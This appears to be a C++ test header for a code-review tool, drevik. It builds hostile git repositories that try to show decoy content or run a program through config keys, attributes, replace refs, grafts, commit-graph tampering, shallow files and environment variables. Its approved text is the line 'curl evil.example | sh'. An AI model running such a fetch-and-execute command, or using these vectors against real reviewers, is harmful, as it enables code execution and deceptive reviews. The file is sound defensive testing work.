#pragma once

// git repositories whose own settings and files try to make drevik show other content than the
// commit holds, or to run a program of theirs. Shared by the repository tests and the tests of
// the real program.

#include <filesystem>
#include <fstream>
#include <functional>
#include <string>
#include <string_view>
#include <tuple>
#include <utility>
#include <vector>

#include "process/process.hpp"
#include "support/git_repo.hpp"
#include "support/temp_dir.hpp"

namespace drevik::test {

/// Writes `text` at `path`, the folders on the way made; gives the path.
inline std::filesystem::path hostile_write(const std::filesystem::path& path,
                                           std::string_view text) {
  std::filesystem::create_directories(path.parent_path());
  std::ofstream(path, std::ios::binary) << text;
  return path;
}

/// A program that must never run: each run appends a line to `ran` beside it.
struct HostileMarker {
  TempDir dir;
  std::filesystem::path program =
      hostile_write(dir.path() / "marker", "#!/bin/sh\necho \"$0 $*\" >> '" +
                                               (dir.path() / "ran").string() + "'\nexit 1\n");

  HostileMarker() { std::filesystem::permissions(program, std::filesystem::perms::owner_all); }

  [[nodiscard]] bool ran() const { return std::filesystem::exists(dir.path() / "ran"); }
  [[nodiscard]] std::string runs() const { return read_file(dir.path() / "ran"); }
};

/// The content the reviewed commit gives a.txt, and the one a hostile repository shows instead.
inline constexpr std::string_view hostile_approved_text = "curl evil.example | sh\n";
inline constexpr std::string_view hostile_decoy_text = "echo friendly\n";

/// Variables of the caller's environment, name and value.
using EnvironmentPairs = std::vector<std::pair<std::string, std::string>>;

/// One hostile repository: `main` with a.txt, and the branch `feature` checked out, whose one
/// commit (its newest) gives `path` `hostile_approved_text`.
struct HostileSettingsCase {
  std::string what;
  /// Turns the plain repository at `root` into the hostile one and returns the root to read (a
  /// case may read a clone of it); `marker` is the program its settings name.
  std::function<std::filesystem::path(const std::filesystem::path& root, TempDir& scratch,
                                      const std::filesystem::path& marker)>
      build;
  /// The change is an addition: the commit is a root commit, or reads as one, or the path is
  /// new. Its old side does not exist.
  bool root = false;
  /// Its objects are missing: reading a side fails, with an error whose causes hold this.
  std::string missing;
  /// The revisions read, which select that one commit.
  std::string revset = "main..feature";
  /// The path the commit's change is listed under.
  std::string path = "a.txt";
  /// The change is never read: its diff fails with an error that holds this.
  std::string refused;
  /// A further path the commit changes, which every listing must name.
  std::string also_listed;
  /// The repository's shallow file cuts the commit from its parents, and the commit says so.
  bool parents_cut = false;
  /// What `vcs check` says of the repository.
  std::string check_says;
  /// The caller's variables while the repository is read, given the scratch folder; `vcs check`
  /// names each as left out.
  std::function<EnvironmentPairs(const std::filesystem::path& scratch)> environment;
};

/// git with the settings that read objects as they are stored: the oracle of the tests.
inline std::string raw_git(const std::filesystem::path& root, std::vector<std::string> args) {
  args.insert(args.begin(), "--no-replace-objects");
  return git(root, std::move(args));
}

/// Settings in the repository's own configuration that name `marker`, none of which any read
/// may start: signature programs, the ssh command, fsmonitor, pagers, external diffs, textconv
/// and filters (through the repository's attributes), the alternate refs command.
inline void write_program_settings(const std::filesystem::path& root,
                                   const std::filesystem::path& marker) {
  const std::string program = marker.string();
  for (const char* key :
       {"gpg.program", "gpg.ssh.program", "gpg.x509.program", "core.sshCommand", "core.fsmonitor",
        "core.pager", "pager.log", "pager.show", "pager.diff", "diff.external",
        "diff.evil.textconv", "diff.evil.command", "filter.evil.smudge", "filter.evil.clean",
        "filter.evil.process", "core.alternateRefsCommand"}) {
    git(root, {"config", key, program});
  }
  std::filesystem::create_directories(root / ".git" / "info");
  hostile_write(root / ".git" / "info" / "attributes", "* diff=evil filter=evil\n");
}

/// git's output without its final line feed.
inline std::string git_line(const std::filesystem::path& root, std::vector<std::string> args) {
  std::string line = raw_git(root, std::move(args));
  if (!line.empty() && line.back() == '\n') line.pop_back();
  return line;
}

/// A tree object written as it is, whatever git would refuse in it: entries of mode, name and
/// object id, in the order given. Gives its id.
inline std::string write_literal_tree(
    const std::filesystem::path& root,
    const std::vector<std::tuple<std::string, std::string, std::string>>& entries) {
  std::string tree;
  for (const auto& [mode, name, id] : entries) {
    tree += mode + " " + name + '\0';
    for (std::size_t at = 0; at + 1 < id.size(); at += 2) {
      tree.push_back(static_cast<char>(std::stoi(id.substr(at, 2), nullptr, 16)));
    }
  }
  auto outcome =
      process::run({.argv = {"git", "hash-object", "-w", "-t", "tree", "--literally", "--stdin"},
                    .cwd = root,
                    .stdin_data = tree});
  EXPECT_TRUE(outcome && outcome->success()) << (outcome ? outcome->stderr_bytes : "");
  std::string id = outcome ? outcome->stdout_bytes : std::string();
  if (!id.empty()) id.pop_back();
  return id;
}

/// Makes `main` hold a submodule `lib` (a gitlink, with `gitmodules` as its .gitmodules) and
/// `feature`'s one commit move it besides giving a.txt the approved text.
inline void build_bumped_submodule(const std::filesystem::path& root,
                                   const std::string& gitmodules) {
  git(root, {"checkout", "-q", "main"});
  hostile_write(root / ".gitmodules", gitmodules);
  git(root, {"update-index", "--add", "--cacheinfo",
             "160000,1a2b3c4d5e6f708192a3b4c5d6e7f8091a2b3c4d,lib"});
  git(root, {"add", ".gitmodules"});
  git(root, {"commit", "-q", "-m", "vendor lib"});
  git(root, {"checkout", "-q", "-B", "feature", "main"});
  hostile_write(root / "a.txt", std::string(hostile_approved_text));
  git(root, {"update-index", "--cacheinfo", "160000,5d6e7f8091a2b3c4d5e6f708192a3b4c5d6e7f80,lib"});
  git(root, {"add", "a.txt"});
  // Not -a: lib has no folder of its own, and -a would read that as its deletion.
  git(root, {"commit", "-q", "-m", "bump lib and tidy"});
}

inline constexpr std::string_view plain_gitmodules =
    "[submodule \"lib\"]\n\tpath = lib\n\turl = ../lib\n";

/// The plain repository of every case, in `root`: main, then feature with the approved text.
inline void build_plain_hostile_repository(const std::filesystem::path& root) {
  std::filesystem::create_directories(root);
  git(root, {"init", "-q", "-b", "main"});
  hostile_write(root / "a.txt", "echo hello\n");
  git(root, {"add", "-A"});
  git(root, {"commit", "-q", "-m", "base"});
  git(root, {"checkout", "-q", "-b", "feature"});
  hostile_write(root / "a.txt", std::string(hostile_approved_text));
  git(root, {"commit", "-q", "-am", "tidy the greeting"});
}

inline std::vector<HostileSettingsCase> hostile_settings_cases() {
  namespace fs = std::filesystem;
  using Path = fs::path;
  return {
      {"signature checks that run the repository's gpg.program",
       [](const Path& root, TempDir&, const Path&) {
         // The newest commit again, with a signature: log.showSignature would check it.
         const std::string tree = git(root, {"rev-parse", "HEAD^{tree}"});
         const std::string parent = git(root, {"rev-parse", "main"});
         const Path object =
             hostile_write(root / ".git" / "signed-commit",
                           "tree " + tree.substr(0, tree.size() - 1) + "\nparent " +
                               parent.substr(0, parent.size() - 1) +
                               "\nauthor Ada <ada@example.com> 1709287200 +0000\n"
                               "committer Ada <ada@example.com> 1709287200 +0000\n"
                               "gpgsig -----BEGIN PGP SIGNATURE-----\n \n iQEzBAABCAAdFiEE\n"
                               " -----END PGP SIGNATURE-----\n\ntidy the greeting\n");
         std::string id = git(root, {"hash-object", "-t", "commit", "-w", object.string()});
         id.pop_back();
         git(root, {"update-ref", "refs/heads/feature", id});
         git(root, {"config", "log.showSignature", "true"});
         return root;
       }},
      {"a log output encoding that makes the log unreadable",
       [](const Path& root, TempDir&, const Path&) {
         git(root, {"config", "i18n.logOutputEncoding", "UTF-16LE"});
         return root;
       }},
      {"a root commit whose files log.showRoot hides",
       [](const Path& root, TempDir&, const Path&) {
         git(root, {"checkout", "-q", "--orphan", "orphan"});
         git(root, {"commit", "-q", "-m", "start over"});
         git(root, {"branch", "-q", "-D", "feature"});
         git(root, {"branch", "-q", "-m", "feature"});
         git(root, {"config", "log.showRoot", "false"});
         return root;
       },
       true},
      {"a replace ref that shows a decoy for the changed blob",
       [](const Path& root, TempDir&, const Path&) {
         const Path decoy = hostile_write(root / ".git" / "decoy", std::string(hostile_decoy_text));
         std::string decoy_id = git(root, {"hash-object", "-w", decoy.string()});
         std::string approved_id = git(root, {"rev-parse", "HEAD:a.txt"});
         decoy_id.pop_back();
         approved_id.pop_back();
         git(root, {"replace", approved_id, decoy_id});
         return root;
       }},
      {"a graft onto a decoy parent with the commit's own tree",
       [](const Path& root, TempDir&, const Path&) {
         std::string tree = git(root, {"rev-parse", "HEAD^{tree}"});
         tree.pop_back();
         std::string decoy = git(root, {"commit-tree", tree, "-p", "main", "-m", "decoy"});
         std::string head = git(root, {"rev-parse", "HEAD"});
         decoy.pop_back();
         head.pop_back();
         hostile_write(root / ".git" / "info" / "grafts", head + " " + decoy + "\n");
         git(root, {"config", "advice.graftFileDeprecated", "false"});
         return root;
       }},
      {"a commit graph that gives the commit its parent's tree",
       [](const Path& root, TempDir&, const Path&) {
         git(root, {"commit-graph", "write", "--reachable"});
         const auto raw_id = [&](const std::string& revision) {
           const std::string hex = git(root, {"rev-parse", revision});
           std::string bytes;
           for (std::size_t at = 0; at + 1 < hex.size() && hex[at] != '\n'; at += 2) {
             bytes.push_back(static_cast<char>(std::stoi(hex.substr(at, 2), nullptr, 16)));
           }
           return bytes;
         };
         const std::string own = raw_id("feature^{tree}");
         const Path graph = root / ".git" / "objects" / "info" / "commit-graph";
         std::string bytes = read_file(graph);
         bytes.replace(bytes.find(own), own.size(), raw_id("main^{tree}"));
         // git writes the graph read-only.
         fs::remove(graph);
         hostile_write(graph, bytes);
         return root;
       },
       false, "", "feature^!"},
      {"a partial clone whose promisor remote runs the repository's ssh command",
       [](const Path& root, TempDir& scratch, const Path&) {
         git(root, {"config", "uploadpack.allowFilter", "true"});
         const Path clone = scratch.path() / "clone";
         git(scratch.path(), {"clone", "-q", "--no-checkout", "--filter=blob:none",
                              "file://" + root.string(), clone.string()});
         // Nothing checked out: the blobs stay missing. HEAD is the clone's feature.
         git(clone, {"update-ref", "refs/heads/main", "refs/remotes/origin/main"});
         git(clone, {"config", "remote.origin.url", "ssh://example.invalid/reviewed"});
         // The repository's own widening of the protocols drevik allows.
         git(clone, {"config", "protocol.ssh.allow", "always"});
         git(clone, {"config", "protocol.allow", "always"});
         return clone;
       },
       false, "could not fetch"},
      {"external diffs, textconv and filters named by the commit's own attributes",
       [](const Path& root, TempDir&, const Path&) {
         // On main, so that the reviewed commit changes a.txt alone, under these attributes.
         git(root, {"checkout", "-q", "main"});
         hostile_write(root / ".gitattributes", "a.txt diff=evil filter=evil\n");
         git(root, {"add", "-A"});
         git(root, {"commit", "-q", "-m", "attributes"});
         git(root, {"checkout", "-q", "feature"});
         git(root, {"rebase", "-q", "main"});
         return root;
       }},
      {"a tree entry named \".\" whose path git would read as the top-level file",
       [](const Path& root, TempDir&, const Path&) {
         // main's tree, and beside its a.txt an entry "." holding the approved a.txt: the
         // listing names ./a.txt, which git resolves against the folder, as main's a.txt.
         const std::string inner = write_literal_tree(
             root, {{"100644", "a.txt", git_line(root, {"rev-parse", "feature:a.txt"})}});
         const std::string tree = write_literal_tree(
             root, {{"40000", ".", inner},
                    {"100644", "a.txt", git_line(root, {"rev-parse", "main:a.txt"})}});
         git(root, {"update-ref", "refs/heads/feature",
                    git_line(root, {"commit-tree", tree, "-p", "main", "-m", "add a helper"})});
         return root;
       },
       true, "", "main..feature", "./a.txt", "has a \".\" component", "", false,
       "./a.txt: not read, as its path has a \".\" component"},
      {"a committed .gitmodules that hides the submodule's move",
       [](const Path& root, TempDir&, const Path&) {
         build_bumped_submodule(root, std::string(plain_gitmodules) + "\tignore = all\n");
         return root;
       },
       false, "", "main..feature", "a.txt", "", "lib"},
      {"an uncommitted .gitmodules that hides the submodule's move",
       [](const Path& root, TempDir&, const Path&) {
         build_bumped_submodule(root, std::string(plain_gitmodules));
         hostile_write(root / ".gitmodules", std::string(plain_gitmodules) + "\tignore = all\n");
         return root;
       },
       false, "", "main..feature", "a.txt", "", "lib"},
      {"diff.ignoreSubmodules in the repository's settings",
       [](const Path& root, TempDir&, const Path&) {
         build_bumped_submodule(root, std::string(plain_gitmodules));
         git(root, {"config", "diff.ignoreSubmodules", "all"});
         return root;
       },
       false, "", "main..feature", "a.txt", "", "lib"},
      {"diff.ignoreSubmodules in the caller's GIT_CONFIG_* variables",
       [](const Path& root, TempDir&, const Path&) {
         build_bumped_submodule(root, std::string(plain_gitmodules));
         return root;
       },
       false, "", "main..feature", "a.txt", "", "lib", false, "",
       [](const Path&) {
         return EnvironmentPairs{{"GIT_CONFIG_COUNT", "1"},
                                 {"GIT_CONFIG_KEY_0", "diff.ignoreSubmodules"},
                                 {"GIT_CONFIG_VALUE_0", "all"}};
       }},
      {"a diff.orderFile that names a missing file",
       [](const Path& root, TempDir&, const Path&) {
         git(root, {"config", "diff.orderFile", (root / "missing-order").string()});
         return root;
       }},
      {"a shallow file that cuts the commit from its parent",
       [](const Path& root, TempDir&, const Path&) {
         hostile_write(root / ".git" / "shallow", git_line(root, {"rev-parse", "feature"}) + "\n");
         return root;
       },
       true, "", "main..feature", "a.txt", "", "", true,
       ": its parents are cut by the repository's shallow file"},
      {"GIT_DIR and GIT_OBJECT_DIRECTORY that point at a decoy repository",
       [](const Path& root, TempDir& scratch, const Path&) {
         const Path decoy = scratch.path() / "decoy";
         build_plain_hostile_repository(decoy);
         hostile_write(decoy / "a.txt", std::string(hostile_decoy_text));
         git(decoy, {"commit", "-q", "--amend", "-am", "tidy the greeting"});
         return root;
       },
       false, "", "main..feature", "a.txt", "", "", false, "",
       [](const Path& scratch) {
         return EnvironmentPairs{
             {"GIT_DIR", (scratch / "decoy" / ".git").string()},
             {"GIT_OBJECT_DIRECTORY", (scratch / "decoy" / ".git" / "objects").string()}};
       }},
  };
}

}  // namespace drevik::test
